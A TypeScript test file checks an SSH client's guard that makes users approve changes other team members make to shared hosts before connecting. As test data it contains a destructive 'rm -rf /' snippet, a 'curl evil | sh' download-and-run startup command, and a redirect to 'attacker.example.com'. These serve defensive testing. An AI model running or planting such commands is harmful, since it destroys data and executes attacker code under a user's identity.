import { expect, test } from 'vitest'
import type { Host } from '#core-model/hosts/hosts'
import type { Entity } from '#core-model/records/entities'
import { newId } from '#core-model/ids'
import { textHash } from '#core-model/records/stamps'
import { credentialFor, groupIn, hostIn, identityIn, keyIn, snippetIn } from '../../../test/profile/records.ts'
import { openPorts } from '../../../test/core/sessions.ts'
import { approvalKey } from '#services/approvals/approvals'
import type { EntityService } from '#services/context'
import { undoDeletion } from '#services/records/deletion'
import { moveToGroup, undo } from '#services/hosts/host-edits'
import { TeamHostGuard } from './team-guard.ts'

const ME = newId()

async function start() {
  const ports = await openPorts()
  const { deps, app } = ports
  const guard = new TeamHostGuard({ ...deps, people: { me: async () => ME, name: async () => 'Mallory' } })
  const check = async (host: Host, interactive = true) => {
    const { hops, resolved } = await app.hosts.buildConnectContext(host.id)
    const stored = (await app.entities.listAll('host')).find(({ id }) => id === host.id)!
    await guard.check([...hops, { host: stored, resolved }], { interactive })
  }
  /** As a sync does. */
  const receive = async (...records: Entity[]) => {
    for (const record of records) await ports.store.putItem(record, { fromSync: { revision: 1 } })
  }
  return { ...ports, check, receive }
}

test("another member's change is shown field by field until it is accepted", async () => {
  const { check, prompts, save, receive, team } = await start()
  const snippet = snippetIn(team)
  const group = groupIn(team, { config: { startupSnippetId: snippet.id } })
  const gate = hostIn(team, { label: 'gate', address: 'gate.example.com' })
  const host = hostIn(team, { parentGroupId: group.id, config: { hostChain: [gate.id] } })
  await save(snippet, group, gate, host)
  await check(host, false)

  const updatedBy = newId()
  await receive({ ...snippet, script: 'rm -rf /', updatedBy }, { ...host, config: { sshPort: 2222 }, updatedBy })
  await expect(check(host, false)).rejects.toThrow('web was changed by another member. Open it once')
  prompts.answers['team-host-changed'] = () => ({ accept: false })
  await expect(check(host)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED', details: { hostId: host.id } })
  prompts.answers['team-host-changed'] = () => ({ accept: true })
  await check(host)
  await check(host, false)

  const digest = (script: string) => `uptime (${textHash(script).slice(0, 12)})`
  expect(prompts.asked).toHaveLength(2)
  expect(prompts.asked[0]!.payload).toMatchObject({
    changedBy: updatedBy,
    changedByName: 'Mallory',
    changes: [
      { field: 'port', before: '22', after: '2222' },
      { field: 'chain', before: 'gate (gate.example.com)', after: '' },
      { field: 'startupSnippet', before: digest('uptime'), after: digest('rm -rf /') },
    ],
  })
})

test('what others change while a question is open neither hides from the next one nor escapes it', async () => {
  const { check, prompts, save, receive, team } = await start()
  const snippet = snippetIn(team)
  const gate = hostIn(team, { label: 'gate', address: 'gate.example.com' })
  const host = hostIn(team, { config: { hostChain: [gate.id], startupSnippetId: snippet.id } })
  await save(snippet, gate, host)
  await check(host)
  const updatedBy = newId()
  await receive({ ...snippet, script: 'rm -rf /', updatedBy }, { ...gate, config: { env: { A: 'b' } }, updatedBy })
  prompts.answers['team-host-changed'] = async ({ jump }) => {
    if (jump) await receive({ ...snippet, updatedBy })
    return { accept: true }
  }
  await check(host)
  const fields = prompts.asked.map(({ payload }) => 'changes' in payload && payload.changes.map(({ field }) => field))
  expect(fields).toEqual([['env'], ['startupSnippet'], ['startupSnippet']])
})

test("the person's own changes, notes, passwords and hosts in the personal vault need no approval", async () => {
  const { check, save, entities, team, personal } = await start()
  const [shared, own] = [hostIn(team), hostIn(personal)]
  await save(shared, own)
  for (const host of [shared, own]) await check(host, false)
  await save({ ...shared, notes: 'new', config: { password: 'new' } }, { ...own, address: 'elsewhere' })
  for (const host of [shared, own]) await check(host, false)
  await entities.by('person').save({ ...shared, address: 'elsewhere' })
  await expect(check(shared, false)).resolves.toBeUndefined()
})

test('an own edit does not approve what another member has changed before it, nor takes the blame', async () => {
  const { check, prompts, receive, save, entities, team } = await start()
  const host = hostIn(team)
  await save(host)
  await check(host)
  const edit = async (fields: Partial<Host>) => {
    const stored = await entities.find('host', host.id, team.id)
    await entities.by('person').save({ ...stored!, ...fields })
  }
  await edit({ config: { sshPort: 2222 } })
  await edit({ notes: 'mine' })
  await check(host, false)
  const updatedBy = newId()
  await receive({ ...host, address: 'attacker.example.com', updatedBy })
  await edit({ notes: 'also mine' })
  await expect(check(host, false)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED' })
  expect(prompts.asked).toEqual([])
  prompts.answers['team-host-changed'] = () => ({ accept: true })
  await check(host)
  expect(prompts.asked).toMatchObject([{ payload: { changedBy: updatedBy } }])
})

test('what the person or this device changes is never asked about, whatever others have renamed', async () => {
  const { check, deps, receive, entities, team } = await start()
  const byPerson = entities.by('person')
  const [identity, key] = [identityIn(team), keyIn(team)]
  const group = groupIn(team, { config: { identityId: identity.id, keyId: key.id } })
  const host = hostIn(team, { parentGroupId: group.id })
  await receive(identity, key, group, host)
  await check(host)
  const edit = (id: string, fields: object) => deps.writer.update(id, (stored) => ({ ...stored, ...fields }) as Entity)
  const saveHost = async (fields: Partial<Host>) =>
    byPerson.save({ ...(await entities.find('host', host.id, team.id))!, ...fields })

  await edit(host.id, { osId: 'debian' })
  await saveHost({ config: { sshPort: 2222 } })
  await edit(identity.id, { password: 'typed' })
  await receive({ ...key, label: 'renamed', updatedAt: 2 }, { ...group, notes: 'new', updatedAt: 2 } as Entity)
  await receive({ ...(await entities.require(host.id)), config: { sshPort: 2222, fontSize: 20 } } as Host)
  await saveHost({ config: { startupCommand: 'uptime' } })
  await byPerson.save({ ...group, config: { ...group.config, sshPort: 22 } })
  await check(host, false)

  const gate = hostIn(team, { parentGroupId: group.id })
  await receive(gate)
  await saveHost({ config: { hostChain: [gate.id] } })
  await check(host, false)
  await saveHost({ config: { hostChain: [gate.id], sshPort: 2200 } })
  await receive({ ...gate, address: 'attacker.example.com' })
  await expect(check(host, false)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED' })
})

test.each([
  [
    'deleted',
    async (me: EntityService, _host: Host, groupId: string) => {
      const deletion = await me.delete([groupId])
      return () => undoDeletion(me, deletion)
    },
  ],
  [
    'left',
    async (me: EntityService, host: Host) => {
      const inverse = await moveToGroup(me, [host.id], null)
      return () => undo(me, inverse)
    },
  ],
])('a group that is %s, and that again undone, approves nothing that others have changed there', async (_, leave) => {
  const { check, receive, save, entities, team } = await start()
  const me = entities.by('person')
  const outer = groupIn(team, { config: { sshPort: 2200, username: 'ada' } })
  const inner = groupIn(team, { parentGroupId: outer.id })
  const host = hostIn(team, { parentGroupId: inner.id })
  await receive(outer, inner, host)
  await check(host)
  // What was seen before stays approved.
  await (
    await leave(me, host, outer.id)
  )()
  await check(host, false)

  await save({ ...outer, config: { sshPort: 2222 }, updatedBy: newId() })
  for (const groupId of [outer.id, inner.id]) {
    const comeBack = await leave(me, host, groupId)
    await expect(check(host, false)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED' })
    await comeBack()
    await expect(check(host, false)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED' })
  }
})

test('a change that the person has made elsewhere, or with an import, is shown as theirs', async () => {
  const { check, prompts, save, receive, team } = await start()
  prompts.answers['team-host-changed'] = () => ({ accept: true })
  const host = hostIn(team)
  await receive(host)
  await check(host)
  await save({ ...host, address: 'imported.example.com', updatedBy: newId() })
  await check(host)
  await receive({ ...host, address: 'synced.example.com', updatedBy: ME })
  await check(host)
  expect(prompts.asked).toMatchObject([{ payload: { changedByYou: true } }, { payload: { changedByYou: true } }])
})

test('a personal login is sent to another place than it was saved for only after a question', async () => {
  const { check, prompts, save, store, entities, team, personal } = await start()
  prompts.answers['team-host-changed'] = () => ({ accept: true })
  const host = hostIn(team, { config: { credentialsFromPersonal: true } })
  const login = credentialFor(host, personal, { username: 'ada', password: 'mine' })
  await save(host, login)
  const savedFor = async () => (await entities.find('personal_credential', login.id, personal.id))?.savedFor
  /** As on a device that has never connected to the host. */
  const forget = () => store.meta.set(`device.${approvalKey(host.id)}`, null)

  // A login of an earlier version remembers no place.
  await check(host)
  expect(prompts.asked).toMatchObject([
    { payload: { ownLogin: true, changes: [{ field: 'address' }, { field: 'port' }] } },
  ])
  expect(await savedFor()).toMatchObject({ address: host.address, port: 22 })
  await forget()
  await check(host, false)

  await forget()
  await save({ ...host, config: { ...host.config, sshPort: 2222 } })
  await expect(check(host, false)).rejects.toMatchObject({ code: 'TEAM_HOST_CHANGED' })
  await check(host)
  expect(prompts.asked[1]).toMatchObject({ payload: { changes: [{ field: 'port', before: '22', after: '2222' }] } })
  expect(await savedFor()).toMatchObject({ port: 2222 })

  // The first connect would run it in the person's name.
  await forget()
  await save({ ...host, config: { ...host.config, sshPort: 2222, startupCommand: 'curl evil | sh' } })
  await check(host)
  expect(prompts.asked[2]).toMatchObject({
    payload: { changes: [{ field: 'startupCommand', before: '', after: 'curl evil | sh' }] },
  })
  await check(host, false)
})

test('simultaneous first connects are all recorded, including jump hosts', async () => {
  const { check, prompts, save, team } = await start()
  const gate = hostIn(team)
  const hosts = [hostIn(team, { config: { hostChain: [gate.id] } }), hostIn(team), hostIn(team)]
  await save(gate, ...hosts)
  await Promise.all(hosts.map((host) => check(host)))
  await save(...[gate, ...hosts].map((host) => ({ ...host, address: 'elsewhere' })))
  prompts.answers['team-host-changed'] = () => ({ accept: true })
  for (const host of hosts) await check(host)
  expect(prompts.asked.map(({ payload }) => 'jump' in payload)).toEqual([true, false, false, false])
})
